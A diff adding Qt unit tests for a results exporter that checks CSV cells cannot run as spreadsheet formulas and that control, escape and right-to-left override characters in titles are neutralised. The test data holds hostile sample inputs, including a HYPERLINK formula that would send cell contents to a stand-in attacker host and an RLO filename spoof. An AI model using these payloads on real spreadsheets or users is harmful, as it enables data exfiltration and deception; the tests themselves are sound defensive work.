@@ -1,3 +1,4 @@
+#include "core/codepage.h"
 #include "core/results.h"
 
 #include <QFile>
@@ -71,6 +72,50 @@ private Q_SLOTS:
         QVERIFY(html.contains(QStringLiteral("<td>javascript:alert(1)</td>")));
         QVERIFY(html.contains(QStringLiteral("two\nlines, &quot;quoted&quot;")));
         QCOMPARE(html.count(QStringLiteral("<tr>")), 5);
+    }
+
+    void utf8TextHoldsTheSameLines()
+    {
+        QCOMPARE(QString::fromUtf8(resultBytes(sample(), ResultFormat::Utf8Text)),
+                 fromCp936(resultBytes(sample(), ResultFormat::Text)));
+        QVERIFY(!resultBytes(sample(), ResultFormat::Utf8Text).startsWith("\xEF\xBB\xBF"));
+    }
+
+    // A cell a spreadsheet would evaluate is written as text; the .txt keeps the exact line.
+    void csvCellsCannotRunAsFormulas_data()
+    {
+        QTest::addColumn<QString>("title");
+        QTest::addColumn<QString>("cell");
+        QTest::newRow("equals") << "=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")" << "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"x\"\")\"";
+        QTest::newRow("plus") << "+1+1" << "'+1+1";
+        QTest::newRow("minus") << "-2+3" << "'-2+3";
+        QTest::newRow("at") << "@SUM(A1)" << "'@SUM(A1)";
+        QTest::newRow("tab") << "\t=1" << QStringLiteral("\uFFFD=1"); // a tab is a control character
+        QTest::newRow("CR") << "\r=1" << "\"'\r=1\"";
+        QTest::newRow("inside is harmless") << "a=b" << "a=b";
+        QTest::newRow("Chinese") << QStringLiteral("投票=1") << QStringLiteral("投票=1");
+    }
+    void csvCellsCannotRunAsFormulas()
+    {
+        QFETCH(QString, title);
+        QFETCH(QString, cell);
+        const ResultEntry entry{title, QStringLiteral("http://a/t"), QStringLiteral("http://a/l"), 1};
+        const QString csv = QString::fromUtf8(resultEntryBytes(entry, ResultFormat::Csv));
+        QCOMPARE(csv, cell + QStringLiteral(",http://a/t,http://a/l,1\r\n"));
+        QVERIFY(fromCp936(resultEntryBytes(entry, ResultFormat::Text)).startsWith(
+            title.startsWith(QLatin1Char('\t')) ? QStringLiteral("\uFFFD=1|") : QString(title).replace(QLatin1Char('\r'), QLatin1Char(' ')) + QLatin1Char('|')));
+    }
+
+    void hostileTitlesStayHarmless()
+    {
+        const ResultEntry nul{QStringLiteral("a") + QChar(0) + QStringLiteral("b\x1b[31m"), QStringLiteral("http://a/t"), {}, 1};
+        QCOMPARE(resultEntryBytes(nul, ResultFormat::Text), toCp936(QStringLiteral("a\uFFFDb\uFFFD[31m|http://a/t\r\n")));
+        QVERIFY(!resultEntryBytes(nul, ResultFormat::Csv).contains('\0'));
+        QVERIFY(!resultEntryBytes(nul, ResultFormat::Html).contains('\x1b'));
+        // In the list, a right-to-left override cannot reorder what follows it.
+        QCOMPARE(visibleText(QStringLiteral("gpj.\u202Eexe|http://a/\u2066x\u2069")),
+                 QStringLiteral("gpj.\uFFFDexe|http://a/\uFFFDx\uFFFD"));
+        QCOMPARE(visibleText(QStringLiteral("普通标题|http://a/")), QStringLiteral("普通标题|http://a/"));
     }
 
     void saveWritesTheChosenFormat()
